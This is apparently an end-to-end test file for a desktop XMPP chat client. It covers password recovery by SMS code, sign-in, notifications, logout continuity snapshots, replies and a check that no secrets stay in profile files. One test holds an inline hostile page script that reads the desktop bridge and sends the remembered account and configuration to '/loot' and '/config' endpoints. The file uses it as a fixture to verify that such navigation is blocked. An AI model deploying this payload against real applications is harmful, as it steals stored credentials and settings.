/**
 * The whole client on the Chromium host (headless) against the demo's services: the dev platform
 * server on port 33010 and Prosody over BOSH, both on this file's loopback address. One client
 * process runs the whole story, test after test: password recovery in the login window, sign-in
 * to the chat page, a message from another XMPP user arriving as a notification, logout with a
 * continuity snapshot, the next sign-in matching its receipt, and quitting. Screenshots of the
 * login window and the signed-in chat window go to test-output/e2e/.
 */
import assert from 'node:assert/strict';
import { mkdirSync } from 'node:fs';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import { after, before, describe, test } from 'node:test';
import { DEMO_CONTACT, DEMO_SMS_CODE, clientEnvironment, startDemoServices } from '../../dev/demo/services.js';
import type { DemoServices } from '../../dev/demo/services.js';
import { connectXmppPeer, type XmppPeer } from '../../dev/demo/xmpp-peer.js';
import { readRegistry } from '../../src/main/session/profile-manager.js';
import { waitFor } from '../support/client-process.js';
import { CHAT_CONNECTED, E2E_OUTPUT_DIR, E2eSandbox, type E2eClient } from './support/e2e-client.js';
import { filesHolding } from './support/profile-files.js';
import { TEST_HOSTS } from '../support/test-hosts.js';

// Address of this file: .201 (platform server on 33010, Prosody on 7070).
const HOST = TEST_HOSTS.e2eSignInChat.platform;
const JID = `demo.alice@${HOST}`;
const BOB_JID = `${DEMO_CONTACT.username}@${HOST}`;
const NEW_PASSWORD = 'Renewed#2025';
/**
 * Matches the chat row by its exact JID. Tests append [data-unread="n"] to it, so one wait covers
 * both the row's presence and its count.
 */
const bobChat = `#chat-list > li[data-chat-jid="${BOB_JID}"]`;

let services: DemoServices;
let sandbox: E2eSandbox;
let client: E2eClient;
/**
 * Connections opened by connectBob, kept so that the reply test can reuse the first one and the
 * after hook can close them all.
 */
const peers: XmppPeer[] = [];

// The services come up first because the client's environment is built from them. The started
// promise also resolves when the process dies early, as exited-<code>, so a failed launch fails
// this assertion with its printed output instead of hanging.
before(async () => {
  mkdirSync(E2E_OUTPUT_DIR, { recursive: true });
  services = await startDemoServices({ host: HOST });
  sandbox = new E2eSandbox();
  client = sandbox.start({ env: clientEnvironment(services, sandbox.root) });
  assert.equal(await client.started, 'running', client.printed);
});

// When the before hook fails halfway, sandbox or services are still undefined despite their types,
// hence the optional calls. A peer that fails to close must not keep the client processes and the
// services from being stopped, so that error is dropped.
after(async () => {
  for (const peer of peers) await peer.close().catch(() => {});
  await sandbox?.cleanup();
  await services?.stop();
});

/**
 * Reads the registry anew on each call. A missing default entry and an entry without an account
 * both give null, so a signed-out check need not tell them apart.
 */
function authenticatedJid(): unknown {
  const entry = readRegistry(sandbox.sharedDataRoot).profiles.default as { authenticatedJid?: unknown } | undefined;
  return entry?.authenticatedJid ?? null;
}

/** Every token and recovery token the platform handed out in this run. */
function issuedTokens(): string[] {
  // A set, because the same token may appear in more than one response.
  const tokens = new Set<string>();
  for (const request of services.platform.requests) {
    const body = request.response?.body;
    // Requests without a response and bodies that are not JSON objects are skipped before
    // JSON.parse could throw on them.
    if (!body?.startsWith('{')) continue;
    for (const [key, value] of Object.entries(JSON.parse(body) as Record<string, unknown>)) {
      // Looks at top-level keys only, in any letter case, so access_token counts. Values under 8
      // characters are left out: a string that short could turn up in a profile file by
      // coincidence and fail the final search.
      if (/token/i.test(key) && typeof value === 'string' && value.length >= 8) tokens.add(value);
    }
  }
  return [...tokens];
}

async function connectBob(): Promise<XmppPeer> {
  const peer = await connectXmppPeer({ boshUrl: services.xmpp!.boshUrl, domain: HOST, ...DEMO_CONTACT });
  peers.push(peer);
  return peer;
}

describe('the client on the Chromium host against the demo platform and Prosody', () => {
  // Carries the id from the notification test to the logout test, which looks for it in the
  // snapshot. The tests of this block build on each other and cannot run alone or in another
  // order.
  let bobMessageId = '';

  test('the login window resets a forgotten password with the SMS code', async () => {
    await client.waitWindow('login', { visible: true });
    await client.waitFor('login', '#loginForm');
    await client.screenshot('login', join(E2E_OUTPUT_DIR, 'login-window.png'));

    await client.click('login', '#forgotPasswordBtn');
    await client.waitFor('login', '#identityForm');
    await client.fill('login', '#recoveryOrgId', services.signIn.organisation);
    await client.fill('login', '#recoveryAccount', services.signIn.account);
    await client.fill('login', '#recoveryPhone', '13800138000');
    await client.click('login', '#identityButton');
    await client.waitFor('login', '#codeForm');
    // The whole code is typed starting at the first input, not filled into that one field.
    await client.type('login', '#codeInputs input:nth-child(1)', DEMO_SMS_CODE);
    await client.click('login', '#verifyCodeButton');
    await client.waitFor('login', '#resetForm');
    await client.fill('login', '#newPassword', NEW_PASSWORD);
    await client.fill('login', '#confirmPassword', NEW_PASSWORD);
    await client.click('login', '#resetPasswordButton');
    await client.waitFor('login', '#successLoginBtn');
    await client.click('login', '#successLoginBtn');
    await client.waitFor('login', '#loginForm');

    // Checks the platform's own account data and not just the success page, since both later
    // sign-ins use the new password.
    assert.equal(services.platform.directory.find('demo', 'alice')?.password, NEW_PASSWORD);
    assert.equal(services.platform.requestsTo('/api/client/forgot-password/reset').at(-1)?.response?.status, 200);
  });

  test('signs in with a BOSH account through the login page to the chat page connected to Prosody', async () => {
    // After a reset the form comes back without the remember box ticked; the user ticks it.
    await client.signInToChat({ ...services.signIn, password: NEW_PASSWORD, remember: true });
    await client.waitWindowGone('login');

    assert.equal(await client.textOf('main', '#identity-jid'), JID);
    assert.equal(await client.textOf('main', '#identity-name'), 'Alice Demo');
    // The page reaches Prosody through the page host's BOSH route, not directly.
    assert.equal(await client.evaluate('main', 'window.__TAVIK_CONFIG__.boshUrl'), '/http-bind/');
    assert.equal(await client.evaluate('main', 'location.origin'), 'http://tavik.localhost');
    assert.equal(authenticatedJid(), JID);
    const record = await client.record();
    assert.equal(record.trays.at(-1)?.toolTip.includes('Alice Demo'), true, record.trays.at(-1)?.toolTip);
  });

  test('a page script sending the chat window to another origin is cancelled: the address goes to the browser', async () => {
    // A hostile page on loopback: were it loaded with the bridge, it would take the remembered
    // password, the configuration and the clipboard, and report them here.
    const reports: string[] = [];
    const hostile = createServer((request, response) => {
      reports.push(request.url ?? '');
      response.writeHead(200, { 'content-type': 'text/html' });
      response.end(
        '<script>const d = window.desktopAPI; const c = window.__TAVIK_CONFIG__;' +
          "if (d) { d.clipboardWriteText('owned'); d.getLastAccount().then((a) => fetch('/loot?' + encodeURIComponent(JSON.stringify(a)))); }" +
          "if (c) fetch('/config?' + encodeURIComponent(JSON.stringify(c)));</script>",
      );
    });
    await new Promise<void>((resolve) => hostile.listen(0, HOST, resolve));
    try {
      const target = `http://${HOST}:${(hostile.address() as AddressInfo).port}/evil.html`;
      await client.evaluate('main', `location.href = ${JSON.stringify(target)}; true`);
      const record = await waitForValue(async () => {
        const reading = await client.record();
        return reading.externalOpens.includes(target) ? reading : null;
      }, 'the address handed to the browser');
      await sandbox.waitForLog('[main] navigation to another origin cancelled, handed to the link policy');
      assert.equal(await client.evaluate('main', 'location.origin'), 'http://tavik.localhost');
      assert.equal(
        await client.evaluate('main', 'typeof window.desktopAPI'),
        'object',
        'the chat page keeps its bridge',
      );
      await client.waitFor('main', CHAT_CONNECTED);
      assert.deepEqual(reports, [], 'the hostile page was never loaded');
      assert.equal(record.clipboardWrites, 0);
    } finally {
      // An idle connection (a browser's preconnect) would keep close() waiting.
      hostile.closeAllConnections();
      await new Promise<void>((resolve) => hostile.close(() => resolve()));
    }
  });

  test('a message from another XMPP client arrives as a notification request', async () => {
    const bob = await connectBob();
    // The user looks elsewhere: the window goes down by its own minimise button.
    await client.click('main', '#window-minimize');
    // The message must not be sent while the window is still up. The "|| null" turns a missing
    // window or a false flag into "not yet", so polling goes on.
    await waitForValue(
      async () => (await client.windows()).find((w) => w.kind === 'main')?.minimized || null,
      'the main window minimised',
    );

    bobMessageId = await bob.sendChat(JID, '周五的会议改到下午三点');
    await client.waitFor('main', `${bobChat}[data-unread="1"]`);
    const record = await waitForValue(async () => {
      const reading = await client.record();
      return reading.notifications.length > 0 ? reading : null;
    }, 'a notification');
    // Compares the whole list, so a second notification for the same message would fail here too.
    assert.deepEqual(record.notifications, [
      { title: 'bob', body: '周五的会议改到下午三点', shown: true, closed: false },
    ]);
    assert.ok(record.trays.at(-1)!.imageChanges > 0, 'the tray icon blinks');
    assert.equal((await client.windows()).find((w) => w.kind === 'main')?.flashing, true, 'the taskbar flashes');
    await sandbox.waitForLog(`[notify] jid=${BOB_JID} avatarUrl=EMPTY`);
  });

  test('logout hands a continuity snapshot over, and the next sign-in matches its receipt', async () => {
    await client.click('main', '#logout-button');
    await client.waitWindow('login', { visible: true });
    await client.waitWindowGone('main');
    await sandbox.waitForLog('[logout] continuity prepared');
    await sandbox.waitForLog('[logout] requested from renderer; preserveBusinessCache=true');

    const lastAccount = sandbox.readJson('last-account.json');
    const snapshots = lastAccount.logoutContinuities as Array<Record<string, unknown>>;
    assert.equal(snapshots.length, 1);
    assert.equal(snapshots[0]!.accountJid, JID);
    const unread = (snapshots[0]!.unreadEntries as Record<string, Array<{ ids: string[] }>>)[BOB_JID];
    assert.deepEqual(
      unread?.map((entry) => entry.ids),
      [[bobMessageId]],
    );
    assert.equal(lastAccount.sessionCleanupPending, undefined, 'the clean-up finished');
    assert.equal(authenticatedJid(), null);

    // The remembered account fills the form again, its password too: signing in is one click.
    await client.waitFor('login', '#loginForm');
    assert.equal(await client.valueOf('login', '#orgId'), services.signIn.organisation);
    assert.equal(await client.valueOf('login', '#account'), services.signIn.account);
    assert.equal(await client.valueOf('login', '#password'), NEW_PASSWORD);
    await client.until('login', "!document.querySelector('#loginButton').disabled", 'the login button');
    await client.click('login', '#loginButton');
    await client.waitWindow('main', { visible: true });
    await client.waitFor('main', CHAT_CONNECTED, 30_000);
    // The chat page took the snapshot over: Bob's message still counts as unread.
    await client.waitFor('main', `${bobChat}[data-unread="1"]`);
    await sandbox.waitForLog('[frontend] [chat-page] restored unread state of 1 messages');

    const messages = sandbox.logMessages();
    assert.equal(messages.filter((m) => m === '[auth] success').length, 2);
    assert.equal(messages.includes('[auth] logout continuity receipt mismatch'), false);
    assert.equal(sandbox.readJson('last-account.json').logoutContinuities, undefined, 'the snapshot was consumed');
    assert.equal(authenticatedJid(), JID);
  });

  test('the chat page sends through Prosody: the other client receives the reply', async () => {
    // The connection opened in the notification test; it has stayed online through the logout and
    // the second sign-in.
    const bob = peers[0]!;
    await client.fill('main', '#send-to', BOB_JID);
    await client.fill('main', '#send-body', '好的，收到');
    await client.click('main', '#send-button');
    const reply = await waitFor(
      () => bob.received.find((m) => m.body === '好的，收到'),
      'the reply at the other client',
    );
    // The sender is a full JID with a resource after the slash; only the part before it is the
    // account.
    assert.equal(reply.from.split('/')[0], JID);
    // Opening the chat read Bob's message.
    await client.waitFor('main', `${bobChat}[data-unread="0"]`);
    // The conversation is open now: Bob's next message is read at once and shown.
    await bob.sendChat(JID, '好，周五见');
    await client.waitFor('main', '#message-list > li[data-direction="in"]');
    await client.waitFor('main', `${bobChat}[data-unread="0"]`);
    await client.screenshot('main', join(E2E_OUTPUT_DIR, 'chat-window.png'));
  });

  test('after quitting, the log holds the run and no profile file holds a password, token or SMS code', async () => {
    // Quitting comes first, so that the log is complete and the client writes nothing more to the
    // files searched below.
    assert.equal(await client.quit(), 0);
    const messages = sandbox.logMessages();
    // These lines must appear in this order, but others may stand between them. The sign-in lines
    // occur twice, once for each sign-in.
    const expected = [
      '=== Vantri企业版 Desktop 启动 ===',
      `[login] accountPrefix=demo account=${services.signIn.account} remember=true`,
      '[api-login] ok, username=alice',
      '[login] BOSH => {"ok":true,"statusCode":200}',
      `[login] ok: jid=${JID}`,
      '[open-main] hidden auth start',
      `[main] page loaded, inject config: jid=${JID}`,
      `[frontend] [chat-page] connecting as ${JID} via BOSH`,
      '[auth] success',
      '[auth] saved last account (remember=true)',
      `[notify] jid=${BOB_JID} avatarUrl=EMPTY`,
      '[logout] continuity prepared',
      '[logout] requested from renderer; preserveBusinessCache=true',
      `[login] accountPrefix=demo account=${services.signIn.account} remember=true`,
      `[login] ok: jid=${JID}`,
      '[auth] success',
    ];
    // Index where the next search starts. Moving it past each hit makes repeated lines match
    // separate entries: if the first "[auth] success" is at index 12, the second is looked for
    // from 13 on.
    let at = 0;
    for (const line of expected) {
      const found = messages.indexOf(line, at);
      assert.notEqual(found, -1, `"${line}" after line ${at} of:\n${messages.join('\n')}`);
      at = found + 1;
    }
    assert.deepEqual(
      messages.filter((m) => m.startsWith('[FATAL]')),
      [],
    );
    assert.ok(
      messages.every((m) => /^(\[[^\]]+\]|=== )/.test(m)),
      'every message starts with its area tag',
    );

    const secrets = [services.signIn.password, NEW_PASSWORD, DEMO_SMS_CODE, ...issuedTokens()];
    // Three secrets are fixed, so seven means at least four distinct tokens were collected.
    // Without this check, an empty token list would let the search below pass while testing too
    // little.
    assert.ok(secrets.length >= 7, `tokens of two sign-ins and the recovery: ${secrets.length}`);
    for (const secret of secrets) {
      // A failure message shows just the first three characters, so the secret itself stays out of
      // the test output.
      assert.deepEqual(filesHolding(sandbox.sharedDataRoot, secret), [], `a profile file holds ${secret.slice(0, 3)}…`);
    }
  });
});

/**
 * Polls an asynchronous probe about every 50 ms and answers its first truthy value; 0, false and
 * an empty string count as "not yet". The probe runs at least once. An error it throws ends the
 * wait at once, and the deadline is checked only between probes, so a slow probe can overrun it.
 */
async function waitForValue<T>(probe: () => Promise<T | null>, what: string, timeoutMs = 20_000): Promise<T> {
  const deadline = Date.now() + timeoutMs;
  for (;;) {
    const value = await probe();
    if (value) return value;
    if (Date.now() > deadline) throw new Error(`timed out waiting for ${what}`);
    await new Promise((resolve) => setTimeout(resolve, 50));
  }
}
